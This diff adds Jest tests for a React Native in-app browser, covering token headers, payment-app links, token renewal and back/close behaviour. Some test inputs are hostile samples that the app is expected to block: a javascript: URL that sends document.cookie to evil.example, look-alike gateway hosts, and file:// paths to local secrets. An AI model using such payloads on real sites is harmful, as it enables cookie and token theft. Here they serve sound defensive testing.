@@ -1,0 +1,251 @@
+import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
+import axios from 'axios';
+import { BackHandler, Linking } from 'react-native';
+
+import { Settings } from '../../src/config/settings';
+import { ApiPaths } from '../../src/utils/Network/api_paths';
+import { Nav } from '../../src/utils/nav';
+import { TokenStorage } from '../../src/utils/token_storage';
+import { popWith, renderApp, routeNames, waitForRoute } from '../helpers/app';
+import { nativeWebView, type NativeWebViewProps } from '../helpers/native_web_view';
+import { setupPlatform } from '../helpers/platform';
+
+const native = nativeWebView;
+const props = (): NativeWebViewProps => {
+  if (!native.props) throw new Error('no web view drawn yet');
+  return native.props;
+};
+
+const p = setupPlatform();
+const openLink = jest.mocked(Linking.openURL);
+const AUTH_FAIL = 'app://tsl/user/login';
+const personalPage = () => `${p.url}/content-center-web/transfer/url/h5?type=MY_ORDER`;
+
+async function openBrowser(url: string, title?: string): Promise<void> {
+  await act(async () => {
+    void Nav.pushNamed('/browser', { url, title });
+  });
+  await waitForRoute('/browser');
+}
+
+async function waitForSource(url: string): Promise<NativeWebViewProps['source']> {
+  await waitFor(() => expect(native.props && props().source.uri).toBe(url));
+  return props().source;
+}
+
+/** Asks the hook as the web view would; true means the navigation goes on. */
+function visit(url: string): boolean {
+  let allowed = false;
+  act(() => {
+    allowed = props().onShouldStartLoadWithRequest({ url, isTopFrame: true });
+  });
+  return allowed;
+}
+
+const refreshCalls = async () => (await p.requests(ApiPaths.oauthRefreshToken)).length;
+
+beforeEach(() => {
+  native.reset();
+  openLink.mockReset();
+  openLink.mockResolvedValue(true);
+  renderApp();
+});
+
+describe('loading a page', () => {
+  it('sends the token headers to a platform page, and the platform accepts them', async () => {
+    const token = await p.signIn();
+    await openBrowser(personalPage(), '我的订单');
+    expect(screen.getByText('我的订单')).toBeTruthy();
+    expect(screen.getByLabelText('加载中')).toBeTruthy();
+    const source = await waitForSource(personalPage());
+    expect(source.headers).toEqual({
+      'Access-Token': token.accessToken,
+      'Auth-Fail-Login-Page': AUTH_FAIL,
+    });
+    // Every address reaches the hook; none is launched behind its back.
+    expect(props().originWhitelist).toEqual(['*']);
+    const page = await axios.get<string>(source.uri, { headers: source.headers });
+    expect(page.data).toContain('当前用户');
+
+    act(() => props().onLoadStart({ nativeEvent: { url: source.uri } }));
+    expect(screen.queryByLabelText('加载中')).toBeNull();
+    act(() => props().onLoadEnd({ nativeEvent: { url: source.uri } }));
+    // The logger masks long address parts; the line itself is there.
+    expect(p.debugLines.some((l) => l.startsWith('onPageFinished url: http://127.0.0.1:'))).toBe(
+      true,
+    );
+  });
+
+  it.each<[string, (gateway: string) => string]>([
+    ['another site', () => 'https://other.example/page?x=1'],
+    ['a look-alike of the gateway host', (g) => `${g}.evil.example/h5/x`],
+    ['user info naming the gateway', (g) => `${g.replace(/:\d+$/, '')}@evil.example/h5/x`],
+  ])('sends no headers to %s', async (_name, address) => {
+    await p.signIn();
+    const url = address(p.url);
+    await openBrowser(url);
+    expect((await waitForSource(url)).headers).toBeUndefined();
+  });
+
+  it.each([
+    ['empty', ''],
+    ['code', 'javascript:alert(document.cookie)'],
+    ['local file', ' FILE:///data/app/secrets'],
+  ])('shows "链接无效" for an %s address; back closes', async (_name, url) => {
+    await openBrowser(url);
+    expect(screen.getByText('链接无效')).toBeTruthy();
+    expect(screen.queryByTestId('native-web-view')).toBeNull();
+    fireEvent.press(screen.getByLabelText('返回'));
+    await waitFor(() => expect(routeNames()).toEqual(['home']));
+  });
+});
+
+describe('navigation hook on the screen', () => {
+  it('logs each visit; the personal centre opens the my tab alone', async () => {
+    await openBrowser('https://other.example/');
+    await waitForSource('https://other.example/');
+    expect(visit(`${p.url}/h5/user/personal_center`)).toBe(true);
+    expect(p.debugLines.some((l) => l.startsWith('visit http://127.0.0.1:'))).toBe(true);
+    await waitFor(() => expect(routeNames()).toEqual(['/home']));
+  });
+
+  it('reloads the cashier once without its return address and with the referrer', async () => {
+    await p.setSwitches({ closePay: false });
+    await Settings.init();
+    await openBrowser(`${p.url}/h5/pay/order`);
+    await waitForSource(`${p.url}/h5/pay/order`);
+    const cashier = `${p.url}/h5/pay/wechat/checkmweb?prepay_id=wx1&package=2`;
+    expect(visit(`${cashier}&redirect_url=${encodeURIComponent(`${p.url}/h5/pay/result`)}`)).toBe(
+      false,
+    );
+    const source = await waitForSource(cashier);
+    expect(source.headers).toEqual({ Referer: 'shop.qingchuan.local://' });
+    // The reload itself goes through; after it finished the next cashier visit is caught again.
+    expect(visit(cashier)).toBe(true);
+    act(() => props().onLoadEnd({ nativeEvent: { url: cashier } }));
+    expect(visit(cashier)).toBe(false);
+
+    expect(visit('weixin://wap/pay?prepayid%3Dwx1')).toBe(false);
+    expect(openLink).toHaveBeenCalledWith('weixin://wap/pay?prepayid%3Dwx1');
+  });
+
+  it('with payments switched off shows "暂不支持支付" and launches nothing', async () => {
+    await p.setSwitches({ closePay: true });
+    await Settings.init();
+    await openBrowser(`${p.url}/h5/pay/order`);
+    await waitForSource(`${p.url}/h5/pay/order`);
+    expect(visit('alipays://platformapi/startapp?appId=1')).toBe(false);
+    expect(visit(`${p.url}/h5/pay/wechat/checkmweb?prepay_id=wx1`)).toBe(false);
+    expect(p.toasts()).toEqual(['暂不支持支付', '暂不支持支付']);
+    expect(openLink).not.toHaveBeenCalled();
+    expect(props().source.uri).toBe(`${p.url}/h5/pay/order`);
+  });
+
+  it('prevents navigations to code and local files', async () => {
+    await openBrowser('https://other.example/');
+    await waitForSource('https://other.example/');
+    expect(visit('javascript:fetch("//evil.example/?"+document.cookie)')).toBe(false);
+    expect(visit('file:///etc/hosts')).toBe(false);
+    expect(openLink).not.toHaveBeenCalled();
+  });
+});
+
+describe('a refused token', () => {
+  it('is renewed and the opened address loaded again with only the new token', async () => {
+    const first = await p.signIn();
+    await openBrowser(personalPage());
+    await waitForSource(personalPage());
+    expect(visit(AUTH_FAIL)).toBe(false);
+    await waitFor(async () =>
+      expect(await TokenStorage.getAccessToken()).not.toBe(first.accessToken),
+    );
+    const renewed = await TokenStorage.getAccessToken();
+    await waitFor(() => expect(props().source.headers).toEqual({ 'Access-Token': renewed }));
+    expect(props().source.uri).toBe(personalPage());
+    expect(await refreshCalls()).toBe(1);
+    const page = await axios.get<string>(personalPage(), { headers: props().source.headers });
+    expect(page.data).toContain('当前用户');
+    expect(routeNames()).toEqual(['home', '/browser']);
+  });
+
+  it("in a browser opened on another site is not the browser's business", async () => {
+    await p.signIn();
+    await openBrowser('https://other.example/');
+    await waitForSource('https://other.example/');
+    expect(visit(AUTH_FAIL)).toBe(true);
+    expect(await refreshCalls()).toBe(0);
+  });
+
+  it('without a session asks for sign-in, then reloads with the new token', async () => {
+    await openBrowser(personalPage());
+    const first = await waitForSource(personalPage());
+    expect(first.headers?.['Access-Token']).toBe('');
+    visit(AUTH_FAIL);
+    await waitForRoute('/user/login');
+    const token = await p.signIn();
+    await popWith(true);
+    await waitFor(() =>
+      expect(props().source.headers).toEqual({ 'Access-Token': token.accessToken }),
+    );
+    expect(routeNames()).toEqual(['home', '/browser']);
+  });
+
+  it('closes the browser when the sign-in is left', async () => {
+    await openBrowser(personalPage());
+    await waitForSource(personalPage());
+    visit(AUTH_FAIL);
+    await waitForRoute('/user/login');
+    await popWith(false);
+    await waitFor(() => expect(routeNames()).toEqual(['home']));
+  });
+
+  it('closes the browser when the renewal fails for another reason', async () => {
+    await p.signIn();
+    await p.fault({ path: ApiPaths.oauthRefreshToken, kind: 'status', status: 503 });
+    await openBrowser(personalPage());
+    await waitForSource(personalPage());
+    visit(AUTH_FAIL);
+    await waitFor(() => expect(routeNames()).toEqual(['home']));
+  });
+});
+
+describe('back and close', () => {
+  async function openWithHistory(canGoBack: boolean): Promise<void> {
+    await openBrowser('https://other.example/a');
+    await waitForSource('https://other.example/a');
+    act(() => props().onNavigationStateChange({ url: 'https://other.example/b', canGoBack }));
+  }
+
+  it('back goes back in the page while it has history, else closes', async () => {
+    await openWithHistory(true);
+    fireEvent.press(screen.getByLabelText('返回'));
+    await waitFor(() => expect(native.goBack).toHaveBeenCalledTimes(1));
+    expect(routeNames()).toEqual(['home', '/browser']);
+    act(() =>
+      props().onNavigationStateChange({ url: 'https://other.example/a', canGoBack: false }),
+    );
+    fireEvent.press(screen.getByLabelText('返回'));
+    await waitFor(() => expect(routeNames()).toEqual(['home']));
+  });
+
+  it('close closes whatever the history', async () => {
+    await openWithHistory(true);
+    fireEvent.press(screen.getByLabelText('关闭'));
+    await waitFor(() => expect(routeNames()).toEqual(['home']));
+    expect(native.goBack).not.toHaveBeenCalled();
+  });
+
+  it('the system back runs the back rule and never closes by itself', async () => {
+    const listen = jest.spyOn(BackHandler, 'addEventListener');
+    await openWithHistory(true);
+    const handler = listen.mock.calls[listen.mock.calls.length - 1][1];
+    let handled: boolean | null | undefined;
+    act(() => {
+      handled = handler();
+    });
+    expect(handled).toBe(true);
+    await waitFor(() => expect(native.goBack).toHaveBeenCalledTimes(1));
+    expect(routeNames()).toEqual(['home', '/browser']);
+    listen.mockRestore();
+  });
+});
